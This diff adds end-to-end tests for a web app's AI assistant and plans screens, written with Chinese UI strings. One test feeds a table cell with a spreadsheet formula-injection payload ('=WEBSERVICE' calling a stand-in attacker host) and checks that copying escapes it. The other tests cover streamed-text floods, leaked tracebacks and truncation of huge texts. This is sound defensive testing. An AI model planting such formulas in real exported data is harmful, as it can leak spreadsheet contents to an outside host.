@@ -75,3 +75,57 @@ test('charts of an answer run no script and ask for no picture', async ({ client
     main.getByText('这张图画不出来').waitFor(),
   )
 })
+
+test('other answers of whatever kind are shown as text, and leave the window usable', async ({
+  client,
+}) => {
+  const { main, answer } = await openAssistant(client)
+  await main.evaluate(() => {
+    navigator.clipboard.writeText = (text) => {
+      document.title = text
+      return Promise.resolve()
+    }
+  })
+  const rows = [['=WEBSERVICE("http://evil.example")', '-5']]
+  const table = { kind: 'table', ref: 'T-1', title: '客户', columns: ['客户', '变化'], rows }
+  await answer(event('block', table) + event('done', {}), async () => {
+    await main.getByRole('button', { name: '复制表格' }).click()
+    await expect.poll(() => main.title()).toContain(`'=WEBSERVICE("http://evil.example") -5`)
+  })
+
+  await answer(event('delta', { text: '没完没了'.repeat(10) }).repeat(10_000), () =>
+    main.getByText('回答内容异常，已断开').first().waitFor(),
+  )
+
+  const detail = 'Traceback (most recent call last):\n  File "/srv/oa/db.py"'
+  await answer(event('error', { detail }), () =>
+    main.getByText('这次提问没有成功，请稍后再试').first().waitFor(),
+  )
+})
+
+test('a reminder and a task of a million characters are cut, and say so', async ({ client }) => {
+  await client.login('程小溪')
+  const main = await client.openScreen('plans', 0)
+  // Such texts are slow only where a Latin font comes first.
+  await main.addStyleTag({ content: ':root { --font: "DejaVu Sans", sans-serif !important }' })
+  const long = '没有尽头 endless '.repeat(80_000)
+  const isCut = main.getByText('太长了，只显示前')
+
+  await client.service.remind({ person: 'operator', title: `看看 ${long}`, body: long })
+  await client.openScreen('messages', 0)
+  await main.locator('[id^=msg-]').filter({ hasText: '没有尽头' }).click()
+  await isCut.first().waitFor()
+
+  const id = await main.evaluate(async () => {
+    const params = { scope: 'mine', status: 'in_progress', single_only: true }
+    const { data } = await mv.api({ method: 'GET', path: '/api/plan/todo', params })
+    return (data as { items: { id: number }[] }).items[0]?.id
+  })
+  const path = `/api/plan/todo/${String(id)}`
+  const { data } = await main.evaluate((path) => mv.api({ method: 'GET', path }), path)
+  const body = { ...(data as object), title: long, detail: `${long}\n看到：${long}` }
+  await client.service.fault({ path, method: 'GET', body })
+  await main.evaluate((path) => mv.openLink(path), path)
+  await main.getByRole('heading', { name: '没有尽头' }).getByText('太长了').waitFor()
+  await client.openScreen('plans', 0)
+})
